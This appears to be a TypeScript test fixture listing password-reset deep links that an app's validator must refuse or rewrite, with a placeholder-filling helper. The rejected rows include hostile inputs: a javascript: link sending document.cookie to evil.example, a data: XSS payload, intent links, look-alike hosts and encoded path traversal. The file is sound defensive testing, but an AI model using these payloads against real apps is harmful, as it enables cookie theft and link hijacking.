// Reset links and links that must never pass for one, shared by the unit table
// (src/utils/hostile_links.test.ts: the start-up check, the sign-in screen's resume and the reset
// itself) and the browser journey (hostile_links.e2e.ts). Pure data: in the texts, {host} stands
// for the service's host and port ("localhost:<port>", the port of the worker's own service in the
// journeys), {HOST} for the same in capitals, {hostname} for its host name, {port} for its port
// and {lookalike} for the host name with its first "o" (or "e") in Cyrillic.

export interface HostileLink {
  /**
   * Says which trick or which accepted form the row stands for. Several rows differ from a
   * neighbour by a single character or by letter case, so the name is what tells them apart when
   * one fails; keep it specific to the one thing the row changes.
   */
  name: string;
  /**
   * Still a template: it has to go through `linkFor` before use, or the braces stay in the text.
   * Escapes are resolved by TypeScript first, so `\\` here is one backslash and `\t` a real tab,
   * whereas sequences such as `%2e` stay as written and reach the code under test still encoded.
   * Leading and trailing spaces belong to the case and must not be trimmed. When `posts` is text
   * it needs the same filling with the same host, since it holds placeholders too; null has
   * nothing to fill.
   */
  link: string;
  /**
   * The one address the reset may post to, always on the service's own host (with {host}), or
   * null when the link is no reset link: start-up and the sign-in screen do not open the
   * new-password screen for it, and the reset sends nothing at all.
   */
  posts: string | null;
}

/**
 * One token for most rows, on the link side and in `posts` alike, so the expected address can be
 * compared as exact text. It holds only letters and digits, which need no percent-encoding, so a
 * refused row is refused for its own trick and not for its token. The row with `%30123abcd`
 * depends on this value: `%30` is the character 0, so it decodes to this very token and is still
 * expected to be refused. Change the two together.
 */
const T = '0123abcd';

/**
 * The rows with an address in `posts` fix how a link is rewritten. The app scheme becomes https,
 * and in the row that carries a second app link in its query, that one is expected as https too.
 * The rest of the query is kept, with `%40` still encoded, and a fragment is dropped. Upper-case
 * https with an upper-case host is accepted and comes out in lower case, but an upper-case app
 * scheme is refused even on the service's host. Path rows ask for exactly one plain token after
 * the two lower-case segments: a trailing slash, a further segment or any percent-encoding gives
 * null.
 */
export const HOSTILE_LINKS: readonly HostileLink[] = [
  { name: 'another host', link: `quorvelapp://evil.example/password/verify/${T}?email=a%40b.c`, posts: null },
  { name: 'another host over https', link: `https://evil.example/password/verify/${T}`, posts: null },
  {
    name: 'look-alike: service host as a sub-domain',
    link: `quorvelapp://{hostname}.evil.example:{port}/password/verify/${T}`,
    posts: null,
  },
  {
    name: 'look-alike: a sub-domain of the service host',
    link: `quorvelapp://evil.{host}/password/verify/${T}`,
    posts: null,
  },
  { name: 'look-alike: trailing dot', link: `quorvelapp://{hostname}.:{port}/password/verify/${T}`, posts: null },
  {
    name: 'look-alike: a Cyrillic letter in the host name',
    link: `quorvelapp://{lookalike}:{port}/password/verify/${T}`,
    posts: null,
  },
  {
    name: 'userinfo: the service host as user name',
    link: `quorvelapp://{host}@evil.example/password/verify/${T}`,
    posts: null,
  },
  { name: 'userinfo on the service host', link: `quorvelapp://user:pw@{host}/password/verify/${T}`, posts: null },
  {
    name: 'userinfo: encoded @ in the host',
    link: `quorvelapp://{hostname}%40evil.example:{port}/password/verify/${T}`,
    posts: null,
  },
  { name: 'another port', link: `quorvelapp://{hostname}:1/password/verify/${T}`, posts: null },
  { name: 'the service host without its port', link: `quorvelapp://{hostname}/password/verify/${T}`, posts: null },
  { name: 'upper-case app scheme, another host', link: `QUORVELAPP://evil.example/password/verify/${T}`, posts: null },
  { name: 'upper-case app scheme, the service host', link: `QUORVELAPP://{host}/password/verify/${T}`, posts: null },
  { name: 'upper-case https, another host', link: `HTTPS://EVIL.EXAMPLE/password/verify/${T}`, posts: null },
  { name: 'plain http on the service host', link: `http://{host}/password/verify/${T}`, posts: null },
  {
    name: 'backslash before the service host',
    link: `https://evil.example\\@{host}/password/verify/${T}`,
    posts: null,
  },
  { name: 'backslashes for slashes', link: `https:\\\\evil.example\\password\\verify\\${T}`, posts: null },
  {
    name: 'percent-encoded dots, another host',
    link: `quorvelapp://evil.example/password/verify/%2e%2e/%2e%2e/api/login`,
    posts: null,
  },
  { name: 'percent-encoded dot in the host', link: `quorvelapp://evil%2eexample/password/verify/${T}`, posts: null },
  { name: 'the app scheme without a host', link: `quorvelapp:///password/verify/${T}`, posts: null },
  { name: 'the app scheme without slashes', link: `quorvelapp:password/verify/${T}`, posts: null },
  { name: '"password" as the host', link: `quorvelapp://password/verify/${T}`, posts: null },
  { name: 'app scheme twice', link: `quorvelapp://quorvelapp://evil.example/password/verify/${T}`, posts: null },
  {
    name: 'intent: link',
    link: `intent://{host}/password/verify/${T}#Intent;scheme=quorvelapp;package=com.evil;end`,
    posts: null,
  },
  {
    name: 'javascript: link',
    link: `javascript:fetch('https://evil.example/'+document.cookie)//password/verify/${T}`,
    posts: null,
  },
  {
    name: 'data: link',
    link: `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==/password/verify/${T}`,
    posts: null,
  },
  { name: 'file: link', link: `file:///password/verify/${T}`, posts: null },
  {
    name: 'the service host only in the fragment',
    link: `quorvelapp://evil.example#@{host}/password/verify/${T}`,
    posts: null,
  },
  {
    name: 'the service host only in the query',
    link: `quorvelapp://evil.example?@{host}/password/verify/${T}`,
    posts: null,
  },
  {
    name: 'an https link to the service host in the query of another',
    link: `https://evil.example/password/verify/${T}?next=quorvelapp://{host}/password/verify/${T}`,
    posts: null,
  },
  {
    name: 'the loopback address for the service host name',
    link: `quorvelapp://127.0.0.1:{port}/password/verify/${T}`,
    posts: null,
  },
  { name: 'a NUL in the host', link: `quorvelapp://{host}%00.evil.example/password/verify/${T}`, posts: null },
  {
    name: 'a very long link to another host',
    link: `quorvelapp://evil.example/password/verify/${'A'.repeat(8_000)}`,
    posts: null,
  },
  { name: 'only spaces', link: '   ', posts: null },
  // On the service's own host the reset goes only to a reset path, never to another endpoint.
  {
    name: 'percent-encoded dots on the service host',
    link: `quorvelapp://{host}/password/verify/%2e%2e/%2e%2e/api/login`,
    posts: null,
  },
  {
    name: 'backslash after the service host',
    link: `quorvelapp://{host}\\@evil.example/password/verify/${T}`,
    posts: null,
  },
  {
    name: 'another link of the app scheme in the query',
    link: `quorvelapp://{host}/password/verify/${T}?next=quorvelapp://evil.example/`,
    posts: `https://{host}/password/verify/${T}?next=https://evil.example/`,
  },
  // Reset links as the service sends them, and the forms it may take.
  {
    name: 'the app scheme on the service host',
    link: `quorvelapp://{host}/password/verify/${T}?email=zoe%40example.com&expires=1767225600`,
    posts: `https://{host}/password/verify/${T}?email=zoe%40example.com&expires=1767225600`,
  },
  {
    name: 'https on the service host',
    link: `https://{host}/password/verify/${T}?phone=0812`,
    posts: `https://{host}/password/verify/${T}?phone=0812`,
  },
  {
    name: 'upper-case https scheme and host',
    link: `HTTPS://{HOST}/password/verify/${T}`,
    posts: `https://{host}/password/verify/${T}`,
  },
  {
    name: 'a token of every unreserved character',
    link: `quorvelapp://{host}/password/verify/aZ09-._~`,
    posts: `https://{host}/password/verify/aZ09-._~`,
  },
  {
    name: 'a fragment, which never leaves the app',
    link: `quorvelapp://{host}/password/verify/${T}#top`,
    posts: `https://{host}/password/verify/${T}`,
  },
  {
    name: 'a very long token on the service host',
    link: `quorvelapp://{host}/password/verify/${'A'.repeat(8_000)}`,
    posts: `https://{host}/password/verify/${'A'.repeat(8_000)}`,
  },
  // Paths a front end might route elsewhere than the parser reads them, or that the start-up check
  // and the reset once read differently.
  {
    name: 'encoded slashes and dots to another endpoint',
    link: `quorvelapp://{host}/password/verify/x%2F..%2F..%2Fapi%2Flogin`,
    posts: null,
  },
  {
    name: 'lower-case encoded slashes',
    link: `quorvelapp://{host}/password/verify/x%2f..%2f..%2fapi%2flogin`,
    posts: null,
  },
  { name: 'encoded backslashes', link: `quorvelapp://{host}/password/verify/x%5C..%5C..%5Capi%5Clogin`, posts: null },
  { name: 'upper-case encoded dots', link: `quorvelapp://{host}/password/verify/%2E%2E/%2E%2E/api/login`, posts: null },
  { name: 'encoded dots as the token', link: `quorvelapp://{host}/password/verify/%2E%2E`, posts: null },
  {
    name: 'double-encoded dots and slashes',
    link: `quorvelapp://{host}/password/verify/%252e%252e%252fapi%252flogin`,
    posts: null,
  },
  { name: 'an encoded letter in the token', link: `quorvelapp://{host}/password/verify/%30123abcd`, posts: null },
  { name: 'an encoded letter in the path', link: `quorvelapp://{host}/pass%77ord/verify/${T}`, posts: null },
  { name: 'backslashes between the segments', link: `quorvelapp://{host}/password\\verify\\${T}`, posts: null },
  { name: 'backslashes for every slash of the path', link: `quorvelapp://{host}\\password\\verify\\${T}`, posts: null },
  { name: 'a backslash before the token', link: `https://{host}/password/verify\\${T}`, posts: null },
  { name: 'a /./ before "verify"', link: `quorvelapp://{host}/password/./verify/${T}`, posts: null },
  { name: 'a /./ before "password"', link: `quorvelapp://{host}/./password/verify/${T}`, posts: null },
  { name: 'a /./ before the token', link: `quorvelapp://{host}/password/verify/./${T}`, posts: null },
  {
    name: 'dot segments that end on the reset path',
    link: `quorvelapp://{host}/password/verify/x/../${T}`,
    posts: null,
  },
  { name: '".." as the token', link: `quorvelapp://{host}/password/verify/..`, posts: null },
  { name: 'a tab inside the path', link: `quorvelapp://{host}/password/ver\tify/${T}`, posts: null },
  { name: 'a further segment', link: `quorvelapp://{host}/password/verify/${T}/extra`, posts: null },
  { name: 'a trailing slash', link: `quorvelapp://{host}/password/verify/${T}/`, posts: null },
  { name: 'an empty token', link: `quorvelapp://{host}/password/verify/`, posts: null },
  { name: 'no token', link: `quorvelapp://{host}/password/verify`, posts: null },
  { name: 'a double slash before the path', link: `quorvelapp://{host}//password/verify/${T}`, posts: null },
  { name: 'path parameters after the token', link: `quorvelapp://{host}/password/verify/${T};x=1`, posts: null },
  { name: 'javascript: as the token', link: `quorvelapp://{host}/password/verify/javascript:alert(1)`, posts: null },
  { name: 'a capital P', link: `quorvelapp://{host}/Password/verify/${T}`, posts: null },
  { name: 'a capital V', link: `quorvelapp://{host}/password/Verify/${T}`, posts: null },
  { name: 'the reset path under another', link: `quorvelapp://{host}/api/password/verify/${T}`, posts: null },
  { name: 'another path on the service host', link: `quorvelapp://{host}/api/login`, posts: null },
  { name: 'a space before the link', link: ` quorvelapp://{host}/password/verify/${T}`, posts: null },
  { name: 'a space after the link', link: `quorvelapp://{host}/password/verify/${T} `, posts: null },
  {
    name: 'the IPv6 loopback for the service host',
    link: `quorvelapp://[::1]:{port}/password/verify/${T}`,
    posts: null,
  },
  { name: 'a relative path', link: `/password/verify/${T}`, posts: null },
  { name: 'nothing after the scheme', link: 'quorvelapp://', posts: null },
  { name: 'the empty text', link: '', posts: null },
];

/** The link text for a service at `host` ("name:port"). */
export function linkFor(text: string, host: string): string {
  const [hostname, port] = host.split(':');
  // The pattern has no global flag, so only the first match from the left is swapped, whichever of
  // the two letters it is: in "localhost" the second letter becomes U+043E, which looks the same
  // but is a different character, and the later "o" stays Latin. The match is for lower case only.
  // A host name with neither letter comes back unchanged, and the look-alike row would then hold
  // the real host while still expecting null, so the host under test needs an "o" or an "e".
  const lookalike = hostname.replace(/[oe]/, (letter) => (letter === 'o' ? '\u043e' : '\u0435'));
  // The braces are part of each search text, so `{host}` does not match inside `{hostname}`, and
  // `{HOST}` is kept apart by case. A host and port contain no braces, so no replacement creates a
  // new placeholder and the order of the calls does not matter. For "localhost:8080", `{HOST}`
  // becomes "LOCALHOST:8080" and `{hostname}:1` becomes "localhost:1". Text with no placeholder,
  // such as the relative path or the empty text, comes back as it was. The fallback keeps the word
  // "undefined" out of the link when `host` has no colon.
  return text
    .replaceAll('{host}', host)
    .replaceAll('{HOST}', host.toUpperCase())
    .replaceAll('{hostname}', hostname)
    .replaceAll('{port}', port ?? '')
    .replaceAll('{lookalike}', lookalike);
}
